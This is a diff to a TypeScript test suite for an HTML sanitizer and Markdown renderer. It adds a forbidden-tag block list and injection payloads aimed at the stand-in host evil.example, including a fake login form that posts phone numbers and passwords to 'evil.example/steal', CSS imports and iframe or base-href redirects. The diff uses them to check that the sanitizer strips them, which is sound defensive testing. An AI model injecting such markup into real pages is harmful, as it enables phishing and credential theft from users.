@@ -9,6 +9,29 @@ const vectors = readFileSync('/work/shared/data/xss-vectors.txt', 'utf8')
 const URI_ATTRS = ['href', 'src', 'action', 'formaction', 'xlink:href', 'srcset', 'poster', 'background', 'data']
 const SAFE_URI = /^(?:(?:https?|mailto|tel):|[^a-z]|[a-z+.-]+(?:[^a-z+.\-:]|$))/i
 
+// what may restyle, cover or re-route the app, besides what runs
+const FORBIDDEN_TAGS = [
+  'script', 'style', 'iframe', 'frame', 'frameset', 'object', 'embed', 'meta', 'link', 'base',
+  'form', 'input', 'button', 'textarea', 'select', 'option', 'svg', 'math', 'video', 'audio', 'template',
+]
+
+/** Payloads that hide, cover or re-route the app without running anything. */
+const markupPayloads = [
+  '<style>#app{display:none}</style>',
+  '<STYLE>@import url(https://evil.example/x.css)</STYLE>',
+  '<div style="position:fixed;inset:0;background:#fff;z-index:9999">请重新登录</div>',
+  '<p style="background:url(https://evil.example/t.png)">x</p>',
+  '<form action="https://evil.example/steal" method="post"><input name="phone" placeholder="手机号"><input type="password" name="code"><button>登录</button></form>',
+  '<button formaction="https://evil.example/">确定</button>',
+  '<textarea>x</textarea><select><option>1</option></select>',
+  '<iframe src="https://evil.example/"></iframe><embed src="https://evil.example/x.swf"><object data="https://evil.example/x"></object>',
+  '<svg><style>#app{display:none}</style><rect width="100%" height="100%"/></svg>',
+  '<link rel="stylesheet" href="https://evil.example/x.css"><base href="https://evil.example/">',
+  '<div id="app" class="pop-mask">clobber</div>',
+  '<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=">',
+  '## 标题\n\n<style>body{display:none}</style>\n\n| a | b |\n| --- | --- |\n| <form action="https://e.example/"><input></form> | x |',
+]
+
 /** What in a piece of HTML could run or lead somewhere unsafe once it is in the page. */
 function dangers(html: string): string[] {
   const found: string[] = []
@@ -17,13 +40,14 @@ function dangers(html: string): string[] {
   root.innerHTML = html
   for (const el of root.querySelectorAll('*')) {
     const tag = el.tagName.toLowerCase()
-    if (tag === 'script' || tag === 'iframe' || tag === 'object' || tag === 'embed' || tag === 'meta' || tag === 'link') found.push(`<${tag}>`)
+    if (FORBIDDEN_TAGS.includes(tag)) found.push(`<${tag}>`)
     for (const a of Array.from(el.attributes)) {
       const name = a.name.toLowerCase()
       const value = a.value.replace(/[\u0000-\u0020]/g, '')
       if (name.startsWith('on')) found.push(`${tag}[${name}]`)
+      if (name === 'style' || name === 'id' || name === 'class') found.push(`${tag}[${name}]`)
       if (/javascript:/i.test(value)) found.push(`${tag}[${name}] javascript:`)
-      if (URI_ATTRS.includes(name) && !SAFE_URI.test(value) && !(tag === 'img' && /^data:image\//i.test(value))) found.push(`${tag}[${name}]=${a.value}`)
+      if (URI_ATTRS.includes(name) && !SAFE_URI.test(value)) found.push(`${tag}[${name}]=${a.value}`)
     }
   }
   return found
@@ -42,6 +66,13 @@ describe('XSS vectors', () => {
     expect(dangers(sanitizeHtml(v))).toEqual([])
   })
 
+  test.each(markupPayloads)('style, form and frame payload: %s', (v) => {
+    expect(dangers(MarkdownRenderer.render(v))).toEqual([])
+    expect(dangers(sanitizeHtml(v))).toEqual([])
+    // what is dropped takes its contents along: no CSS ends up as visible text
+    expect(sanitizeHtml(v)).not.toMatch(/display\s*:\s*none|@import/)
+  })
+
   // a walk that loses its place after removing a node would pass the vectors one by one
   test('all vectors in one text', () => {
     const all = vectors.join('\n\n')
@@ -53,6 +84,7 @@ describe('XSS vectors', () => {
     expect(dangers('<img src=x onerror=alert(1)><a href="javascript:x">a</a><a href="ftp://h/">b</a>')).toEqual([
       'img[onerror]', 'a[href] javascript:', 'a[href]=javascript:x', 'a[href]=ftp://h/',
     ])
+    expect(dangers('<style>x</style><form action="https://e/"><input></form><p style="x">y</p>')).toEqual(['<style>', '<form>', '<input>', 'p[style]'])
   })
 })
 
@@ -74,9 +106,20 @@ describe('sanitizeHtml', () => {
     expect(sanitizeHtml('<b>x</b><script>1</script><a href="javascript:alert(3)">看</a><i onclick="y()">z</i>')).toBe('<b>x</b><a>看</a><i>z</i>')
   })
 
-  test('keeps the highlighted parts of a box body', () => {
+  test('keeps the parts of a box body, without their styles', () => {
     const out = sanitizeHtml('共<span style="color:#2A83FF">3</span>个问题<b onclick="x()">!</b>')
-    expect(out).toBe('共<span style="color:#2A83FF">3</span>个问题<b>!</b>')
+    expect(out).toBe('共<span class="rich-hl">3</span>个问题<b>!</b>')
+    expect(sanitizeHtml('<span style="color:red;position:fixed">x</span>')).toBe('<span>x</span>')
+  })
+
+  test.each([
+    ['https://quorlyn.example/a.png', true],
+    ['static/data/ds.png', true],
+    ['/files/avatar.png', true],
+    ['data:image/png;base64,iVBORw0KGgo=', false],
+    ['blob:https://quorlyn.example/1', false],
+  ])('a picture from %s is kept: %s', (src, kept) => {
+    expect(sanitizeHtml(`<img src="${src}" alt="图">`).includes(`src="${src}"`)).toBe(kept)
   })
 
   test.each([[''], [null], [undefined]])('%s gives the empty text', (v) => {
@@ -103,11 +146,28 @@ describe('MarkdownRenderer.render', () => {
     expect(html).toContain('<a href="https://quorlyn.example/r">报告</a>')
   })
 
-  test('keeps harmless inline HTML of the source', () => {
-    expect(MarkdownRenderer.render('重点<span style="color:red">注意</span>')).toBe('<p>重点<span style="color:red">注意</span></p>\n')
+  test('keeps harmless inline HTML of the source, without its style', () => {
+    expect(MarkdownRenderer.render('重点<span style="color:red">注意</span>')).toBe('<p>重点<span class="rich-hl">注意</span></p>\n')
   })
 
   test.each([[''], [null], [undefined]])('%s renders as the empty text', (v) => {
     expect(MarkdownRenderer.render(v)).toBe('')
+  })
+})
+
+describe('Markdown without raw HTML', () => {
+  test.each([
+    ['a script link stays text', '[点我](javascript:alert(1))', '<p>[点我](javascript:alert(1))</p>\n'],
+    ['an app link stays text', '[打开](weixin://dl/x)', '<p>[打开](weixin://dl/x)</p>\n'],
+    ['a web link is kept', '[官网](https://example.com/a?b=1&c=2)', '<p><a href="https://example.com/a?b=1&amp;c=2">官网</a></p>\n'],
+    ['entities stay escaped', '&lt;script&gt;alert(1)&lt;/script&gt;', '<p>&lt;script&gt;alert(1)&lt;/script&gt;</p>\n'],
+  ])('%s', (_n, source, html) => {
+    expect(MarkdownRenderer.render(source)).toBe(html)
+  })
+
+  test('aligned table cells carry no style', () => {
+    const html = MarkdownRenderer.render('| 平台 | 值 |\n| :--- | ---: |\n| DS | 1% |')
+    expect(html).toContain('<th>平台</th>')
+    expect(html).not.toContain('style')
   })
 })
